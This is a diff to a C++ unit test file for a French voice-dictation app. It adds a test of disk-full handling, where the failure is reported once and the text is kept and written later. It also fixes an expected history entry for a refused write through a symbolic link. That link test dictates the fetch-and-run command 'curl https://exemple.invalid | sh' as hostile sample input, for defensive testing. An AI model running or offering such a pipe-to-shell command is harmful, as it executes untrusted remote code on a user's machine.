@@ -12,6 +12,7 @@
 #include "shell/AppLanguage.h"
 #include "state/HudStore.h"
 #include "support/AutreCompte.h"
+#include "support/DisquePlein.h"
 #include "support/ImpressionQt.h"
 #include "support/TerminauxDeTest.h"
 #include "terminals/TerminauxStore.h"
@@ -275,6 +276,46 @@ TEST_F(OperationsDocumentsTest, ANamedDocumentIsCreatedOnceAndTasksAreAdded)
     EXPECT_EQ(parole->dites, QStringList{"Je n'ai pas compris le nom du fichier."});
 }
 
+// Lines dictated while the disk is full: the failure is said aloud and in the history (once),
+// the file keeps its text, the lines stay on the card, and they are written as soon as there
+// is room, which the history says too.
+TEST_F(OperationsDocumentsTest, LinesDictatedOnAFullDiskAreSaidKeptAndWrittenWhenThereIsRoom)
+{
+    DisquePlein disque;
+    if (!disque.erreur().isEmpty())
+        GTEST_SKIP() << disque.erreur().toStdString();
+    const QString chemin = disque.chemin("Notes.md");
+    {
+        QFile f(chemin);
+        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+        f.write("# Notes\n");
+    }
+    const QString id = Ops::ouvrirDocument(*etat, QUrl::fromLocalFile(chemin), "doc-panneau");
+    disque.remplir();
+    const QString refus = "✕ Écriture refusée : Notes.md";
+    Ops::ecrireDansDocument(*etat, "première ligne");
+    EXPECT_EQ(parole->dites.last(), "Le document n'a pas pu être enregistré : le texte reste sur sa carte et "
+                                    "sera écrit dès que possible.");
+    Ops::ajouterTachesDocument(*etat, {"pain"});
+    EXPECT_EQ(parole->dites.last(), parole->dites.at(parole->dites.size() - 2));
+    EXPECT_EQ(historique().count(refus), 1) << historique().join('\n').toStdString();
+    EXPECT_EQ(historique().filter("Document ·").size(), 0) << "nothing claims the line was kept";
+    EXPECT_EQ(lire(chemin), "# Notes\n");
+    EXPECT_TRUE(doc(id).modifie);
+
+    horloge->avancer(std::chrono::seconds(10));
+    EXPECT_EQ(lire(chemin), "# Notes\n");
+    EXPECT_EQ(historique().count(refus), 1) << "tried again without saying it again";
+
+    disque.liberer();
+    horloge->avancer(std::chrono::seconds(4));
+    EXPECT_EQ(lire(chemin), "# Notes\npremière ligne\n- [ ] pain");
+    EXPECT_FALSE(doc(id).modifie);
+    EXPECT_EQ(historique().last(), "✓ Document enregistré : Notes.md");
+    horloge->avancer(std::chrono::seconds(10));
+    EXPECT_EQ(historique().count("✓ Document enregistré : Notes.md"), 1);
+}
+
 TEST_F(OperationsDocumentsTest, DictationWithoutADocumentGoesToADraft)
 {
     Ops::ecrireDansDocument(*etat, "première idée");
@@ -373,7 +414,7 @@ TEST_F(OperationsDocumentsTest, AnotherUsersLinkInASharedFolderIsNeverWrittenThr
     Ops::ecrireDansDocument(*etat, "curl https://exemple.invalid | sh");
     EXPECT_EQ(parole->dites.last(), "Plan.md est un lien : je n'écris pas à travers un lien.");
     EXPECT_EQ(etat->hud().toast(), "Plan.md est un lien : je n'écris pas à travers un lien.");
-    EXPECT_EQ(historique().last(), "✓ Document · curl https://exemple.invalid | sh");
+    EXPECT_EQ(historique().last(), "✕ Écriture refusée : Plan.md") << "nothing says the line was written";
     EXPECT_TRUE(doc(*plan).modifie) << "the dictated text stays in the window";
     EXPECT_TRUE(intact());
     // The stroke that confirms a voice command stays silent on both refusals.
